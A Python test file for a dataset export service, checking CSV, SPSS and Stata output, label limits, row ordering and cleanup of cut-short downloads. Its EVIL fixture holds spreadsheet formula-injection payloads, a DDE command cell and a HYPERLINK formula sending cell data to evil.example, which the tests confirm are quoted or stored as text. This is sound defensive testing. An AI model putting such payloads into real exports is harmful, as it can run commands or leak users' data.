"""Exports of a dataset: CSV streamed from DuckDB, SPSS and Stata files with their
labels, read back by independent readers; refused when the agreement asks for
aggregated results only."""

from __future__ import annotations

import io
import json
import shutil
from datetime import date
from urllib.parse import unquote

import anyio
import duckdb
import pandas as pd
import pyreadstat
import pytest

from orven_backend.api import dataset_files
from orven_backend.core import export_cells
from orven_backend.sql import ROW_KEY, quote_ident
from orven_backend.store import datasets, exports
from orven_backend.store.datasets import agreements
from orven_backend.store.exports import csv_stream, stat_exports

FRAME = pd.DataFrame({
    "id": [1, 2, 3, 4],
    "group": [1, 2, 1, 2],
    "weight kg": [70.5, None, 81.25, 64.0],
    "town": ["Åre", "Oslo, N", 'say "hi"', None],
    "visited": [date(2020, 1, 2), date(2021, 5, 6), None, date(2022, 12, 31)],
    "smoker": [True, False, None, True],
})


@pytest.fixture
def labelled(store, upload):
    made = upload(FRAME, "Q1 / Q2 results")
    with store.transaction() as cur:
        cur.execute("UPDATE column_meta SET description = ? WHERE dataset_id = ? AND "
                    "column_name = 'group'", ["Treatment group", made["id"]])
        cur.execute("UPDATE column_meta SET description = ? WHERE dataset_id = ? AND "
                    "column_name = 'town'", ["T" * 300, made["id"]])
        for value, label in (("1", "control"), ("2", "L" * 150)):
            cur.execute("INSERT INTO value_labels VALUES (?, 'group', ?, ?)", [made["id"], value, label])
    return made


def _save(tmp_path, reply, ext):
    assert reply.status_code == 200, reply.text
    path = tmp_path / f"out.{ext}"
    path.write_bytes(reply.content)
    return path


def test_csv_export_equals_the_stored_rows(client, labelled, tmp_path):
    reply = client.get(f"/datasets/{labelled['id']}/export")
    assert reply.status_code == 200
    assert reply.headers["content-type"].startswith("text/csv")
    assert 'filename="Q1_Q2_results.csv"' in reply.headers["content-disposition"]
    got = pd.read_csv(io.BytesIO(reply.content))
    assert list(got.columns) == list(FRAME.columns)
    pd.testing.assert_series_equal(got["weight kg"], FRAME["weight kg"], check_names=False)
    assert got["town"].tolist()[:3] == FRAME["town"].tolist()[:3] and pd.isna(got["town"][3])
    assert got["id"].tolist() == [1, 2, 3, 4]
    # Nothing is left behind in the exports folder once the file was sent.
    exports = client.app.state.runtime.store.data_dir / "exports"
    assert not exports.exists() or not any(exports.iterdir())


@pytest.mark.parametrize("ext, reader, limits", [
    ("sav", pyreadstat.read_sav, (256, 120)),
    ("dta", pyreadstat.read_dta, (80, None)),
])
def test_spss_and_stata_exports_carry_data_and_labels(client, labelled, tmp_path, ext, reader,
                                                      limits):
    reply = client.get(f"/datasets/{labelled['id']}/export/{ext}")
    path = _save(tmp_path, reply, ext)
    assert f'filename="Q1_Q2_results.{ext}"' in reply.headers["content-disposition"]
    got, meta = reader(str(path))
    # Column names each format accepts; the changed one keeps its name as its label.
    assert len(got.columns) == len(FRAME.columns)
    labels = dict(zip(meta.column_names, meta.column_labels, strict=True))
    assert labels["group"] == "Treatment group"
    renamed = [c for c in meta.column_names if c.startswith("weight")][0]
    assert renamed == "weight_kg" and labels[renamed] == "weight kg"
    assert got["id"].tolist() == [1, 2, 3, 4]
    assert got[renamed].iloc[[0, 2, 3]].tolist() == [70.5, 81.25, 64.0]
    assert pd.isna(got[renamed].iloc[1])
    assert got["town"].tolist()[:3] == ["Åre", "Oslo, N", 'say "hi"']
    assert got["smoker"].tolist()[:2] == [1, 0]
    variable_limit, value_limit = limits
    assert labels["town"] == "T" * variable_limit
    value_labels = meta.variable_value_labels["group"]
    assert value_labels[1] == "control"
    notices = json.loads(unquote(reply.headers["X-ORVEN-Export-Notices"]))
    by_column = {n["column"]: n for n in notices}
    assert set(by_column) == ({"town", "group"} if value_limit else {"town"})
    assert by_column["town"]["labels"] == [{"kind": "variable_label", "limit_bytes": variable_limit}]
    if value_limit:
        assert value_labels[2] == "L" * value_limit
    else:
        assert value_labels[2] == "L" * 150


@pytest.mark.parametrize("fmt, names, expected", [
    (stat_exports.SAV, ["weight kg", "weight_kg", "1st", "ok"], ["weight_kg", "weight_kg_2", "v1st", "ok"]),
    (stat_exports.DTA, ["long", "str12", "Age", "age"], ["vlong", "vstr12", "Age", "age_2"]),
    (stat_exports.DTA, ["x" * 40, "x" * 41], ["x" * 32, "x" * 30 + "_2"]),
])
def test_variable_names_fit_the_format_and_stay_unique(fmt, names, expected):
    assert list(stat_exports.variable_names(names, fmt).values()) == expected


def test_shortening_never_splits_a_character():
    assert stat_exports.shorten("ééé", 5) == "éé"
    assert stat_exports.shorten("abc", 3) == "abc"


def test_exports_refused_when_the_agreement_wants_aggregates_only(client, store, labelled):
    agreements.update(store, labelled, {"require_aggregation": True})
    for suffix in ("", "/sav", "/dta"):
        reply = client.get(f"/datasets/{labelled['id']}/export{suffix}")
        assert reply.status_code == 403
        assert "aggregated" in reply.json()["error"]


def test_too_large_a_dataset_is_refused_for_stat_formats(client, labelled, monkeypatch):
    monkeypatch.setattr(stat_exports, "MAX_CELLS", 10)
    reply = client.get(f"/datasets/{labelled['id']}/export/sav")
    assert reply.status_code == 409 and "CSV" in reply.json()["error"]


EVIL = pd.DataFrame({
    "=cmd|' /C calc'!A0": ["=HYPERLINK(\"http://evil.example/?leak=\"&B2,\"x\")", "+1 555",
                           "-5", "@SUM(A1)", "\t=1+1", "\r=2", "plain", "-1.5e3"],
    "n": range(8),
})
# What a spreadsheet must see in each cell: text that would run is quoted, numbers stay.
SAFE = ["'=HYPERLINK(\"http://evil.example/?leak=\"&B2,\"x\")", "'+1 555", "-5", "'@SUM(A1)",
        "'\t=1+1", "'\r=2", "plain", "-1.5e3"]


def _csv_cells(raw: bytes) -> tuple[str, list[str]]:
    """The header and cells of the column that is not "n"."""
    import csv
    rows = list(csv.reader(io.StringIO(raw.decode("utf-8"), newline="")))
    at = next(i for i, h in enumerate(rows[0]) if h != "n")
    return rows[0][at], [r[at] for r in rows[1:]]


def _xlsx_cells(raw: bytes) -> tuple[tuple, list]:
    import openpyxl
    sheet = openpyxl.load_workbook(io.BytesIO(raw)).worksheets[0]
    rows = [[(c.value, c.data_type) for c in r] for r in sheet.iter_rows()]
    at = next(i for i, h in enumerate(rows[0]) if h[0] != "n")
    return rows[0][at], [r[at] for r in rows[1:]]


def _zip_member(raw: bytes, ext: str) -> tuple[bytes, dict[str, bytes]]:
    import zipfile
    with zipfile.ZipFile(io.BytesIO(raw)) as z:
        members = {n: z.read(n) for n in z.namelist()}
    return next(v for n, v in members.items() if n.endswith(ext)), members


@pytest.mark.parametrize("route", ["export", "bundle_csv", "merge_csv", "bundle_xlsx",
                                   "merge_xlsx"])
def test_exports_never_hand_a_spreadsheet_a_formula_to_run(client, upload, route):
    made = upload(EVIL, "evil")
    notes = ""
    if route == "export":
        reply = client.get(f"/datasets/{made['id']}/export")
        raw = reply.content
        notes = unquote(reply.headers["X-ORVEN-Export-Notices"])
    elif route.startswith("bundle"):
        fmt = route.split("_")[1]
        reply = client.get("/janitor/download/bundle",
                           params={"dataset_id": made["id"], "format": fmt})
        raw, members = _zip_member(reply.content, fmt)
        notes = members.get("export_notes.txt", b"").decode()
    else:
        fmt = route.split("_")[1]
        other = upload(pd.DataFrame({"n": range(8)}), "keys")
        reply = client.post("/janitor/merge-download", json={
            "dataset_id": made["id"], "dataset_b_id": other["id"], "how": "inner",
            "keys_a": ["n"], "keys_b": ["n"], "format": fmt})
        raw = reply.content
        if fmt == "csv":
            notes = unquote(reply.headers["X-ORVEN-Export-Notices"])
    assert reply.status_code == 200, reply.text
    if route.endswith("xlsx"):
        header, cells = _xlsx_cells(raw)
        # Text is stored as text; no cell is a formula.
        assert header == ("=cmd|' /C calc'!A0", "s")
        # (A carriage return is written in the file format's escaped form, which
        # openpyxl reads back as it stands.)
        assert [v.replace("_x000D_", "\r") for v, _ in cells] == EVIL.iloc[:, 0].tolist()
        assert {t for _, t in cells} == {"s"}
    else:
        header, cells = _csv_cells(raw)
        assert header == "'=cmd|' /C calc'!A0" and cells == SAFE
        assert "single quote" in notes and "formula" in notes


def test_csv_export_follows_row_order_however_the_rows_lie(client, store, upload):
    made = upload(EVIL, "evil")
    first = client.get(f"/datasets/{made['id']}/export")
    table = quote_ident(made["table_name"])
    # The same rows laid out backwards, as a step that rearranges rows may leave them.
    with store.transaction() as cur:
        cur.execute(f"CREATE TABLE backwards AS SELECT * FROM {table} ORDER BY {quote_ident(ROW_KEY)} DESC")
        cur.execute(f"DROP TABLE {table}")
        cur.execute(f"ALTER TABLE backwards RENAME TO {table}")
    again = client.get(f"/datasets/{made['id']}/export")
    for reply in (first, again):
        assert reply.status_code == 200, reply.text
        header, cells = _csv_cells(reply.content)
        assert cells == SAFE
        got = pd.read_csv(io.BytesIO(reply.content))
        assert got["n"].tolist() == list(range(8))
        notices = json.loads(unquote(reply.headers["X-ORVEN-Export-Notices"]))
        quoted = sum(c.startswith("'") for c in [header, *cells])
        assert notices == [{"kind": "formula_cells_quoted", "count": quoted,
                            "message": export_cells.NOTE}]
    assert first.content == again.content


# Every kind of cell the CSV writer formats, over more rows than DuckDB keeps in one
# row group, so that a plan that loses the row order shows in the file.
MANY_ROWS = 300_000
EVERY_TYPE = f"""
    SELECT i AS {quote_ident(ROW_KEY)}, i AS n,
           CASE WHEN i % 7 = 3 THEN NULL ELSE CAST(i % 1000 - 500 AS INTEGER) END AS small,
           [5.0, 1e-05, -0.0, 1e16, 'nan'::DOUBLE, 'inf'::DOUBLE, 0.1, NULL, i * 1.5][i % 9 + 1]
               AS "ratio, ""raw"" value",
           CAST(i AS DECIMAL(12, 3)) / 8 AS amount,
           CASE i % 3 WHEN 0 THEN true WHEN 1 THEN false END AS flag,
           DATE '2001-02-03' + CAST(i % 5000 AS INTEGER) AS day,
           TIMESTAMP '2020-01-01 00:00:00.25' + to_seconds(i * 37) AS seen_at,
           TIME '00:00:00' + to_seconds(i % 86400) AS clock,
           ['plain', 'a,b', 'say "hi"', E'two\\nlines', E'cr\\rhere', 'Åre ✓ 日本', '', NULL,
            ' padded '][i % 9 + 1] || CASE WHEN i % 9 = 6 OR i % 9 = 7 THEN '' ELSE CAST(i AS VARCHAR) END
               AS "naïve text",
           CASE WHEN i % 4 = 0 THEN NULL ELSE [i % 3, i % 5] END AS pair
    FROM range({MANY_ROWS}) r(i)"""


def _every_type(store, upload, layout: str = "") -> dict:
    """A dataset of EVERY_TYPE's rows, laid out in key order or (DESC) backwards."""
    made = upload(pd.DataFrame({"n": [1]}), "every type")
    table, key = quote_ident(made["table_name"]), quote_ident(ROW_KEY)
    with store.transaction() as cur:
        cur.execute(f"DROP TABLE {table}")
        cur.execute(f"CREATE TABLE {table} AS SELECT * FROM ({EVERY_TYPE}) ORDER BY {key} {layout}")
    return datasets.get(store, made["id"])


# The engine writes the row groups on several threads.
@pytest.mark.engine_threads(2)
def test_csv_export_is_duckdbs_own_csv_of_the_rows_in_key_order(client, store, upload):
    reference = store.data_dir / "temp" / "reference.csv"
    for layout in ("", "DESC"):
        made = _every_type(store, upload, layout)
        table, key = quote_ident(made["table_name"]), quote_ident(ROW_KEY)
        store.cursor().execute(f"COPY (SELECT * EXCLUDE ({key}) FROM {table} ORDER BY {key}) "
                               f"TO '{reference}' (FORMAT CSV, HEADER)")
        # Sent as the engine writes it, and written to a file (the bundle's copy): the
        # same bytes either way.
        reply = client.get(f"/datasets/{made['id']}/export")
        assert reply.status_code == 200, reply.text
        assert reply.content == reference.read_bytes(), layout or "in key order"
        written, _ = exports.csv_copy(store, made)
        assert written.read_bytes() == reference.read_bytes(), layout or "in key order"
        shutil.rmtree(written.parent)
    reference.unlink()


def _left_behind(store) -> list:
    folder = store.data_dir / exports.EXPORTS
    return list(folder.iterdir()) if folder.exists() else []


def _client_gone(stream: csv_stream.CsvStream) -> None:
    """The export's reply to a client that leaves once the first bytes are sent."""
    sent: list[dict] = []

    async def receive() -> dict:
        while not any(m.get("body") for m in sent):
            await anyio.sleep(0.01)
        return {"type": "http.disconnect"}

    async def send(message: dict) -> None:
        sent.append(message)

    anyio.run(dataset_files._StreamReply(stream, {}), {"type": "http"}, receive, send)
    assert sent[0]["status"] == 200 and sent[1]["body"] == stream.first
    # Cut short: the reply never says it is complete.
    assert all(m.get("more_body", True) for m in sent[1:])


@pytest.mark.parametrize("leave", [csv_stream.CsvStream.close, _client_gone])
@pytest.mark.parametrize("rows", ["the dataset", "endless"])
def test_a_download_cut_short_ends_the_copy_and_leaves_no_file(store, upload, monkeypatch,
                                                               leave, rows):
    made = _every_type(store, upload)
    if rows == "endless":
        # Rows the engine would write for many minutes: only an interrupt ends it.
        copy = csv_stream.copy_csv
        monkeypatch.setattr(csv_stream, "copy_csv", lambda select, path, **how: copy(
            "SELECT range AS n, range * 0.5 AS small FROM range(10000000000)", path, **how))
    stream = csv_stream.open_stream(store, made)
    assert stream.first.startswith(b"n,small")
    leave(stream)
    assert stream.finished.wait(60)
    if rows == "endless":
        assert isinstance(stream._failure, duckdb.InterruptException)
    assert _left_behind(store) == []
    # The COPY's transaction is over: the table can be changed.
    with store.transaction() as cur:
        cur.execute(f"DELETE FROM {quote_ident(made['table_name'])} WHERE n < 10")


def test_a_copy_failing_midway_is_an_error_not_a_shorter_file(store, upload, monkeypatch):
    made = _every_type(store, upload)
    copy = csv_stream.copy_csv
    # A value the engine cannot write, near the end of the rows.
    monkeypatch.setattr(csv_stream, "copy_csv", lambda select, path, **how: copy(
        f"SELECT *, CASE WHEN n > {MANY_ROWS - 1000} THEN error('cannot write this') END AS x "
        f"FROM ({select})", path, **how))
    got = b""
    with pytest.raises(duckdb.Error, match="cannot write this"):
        stream = csv_stream.open_stream(store, made)
        got = stream.first
        while chunk := stream.read():
            got += chunk
    # Fewer rows than the table's, counted as records: some cells hold line breaks.
    import csv
    records = list(csv.reader(io.StringIO(got.decode("utf-8", "replace"), newline="")))
    assert 0 < len(records) - 1 < MANY_ROWS
    assert _left_behind(store) == []
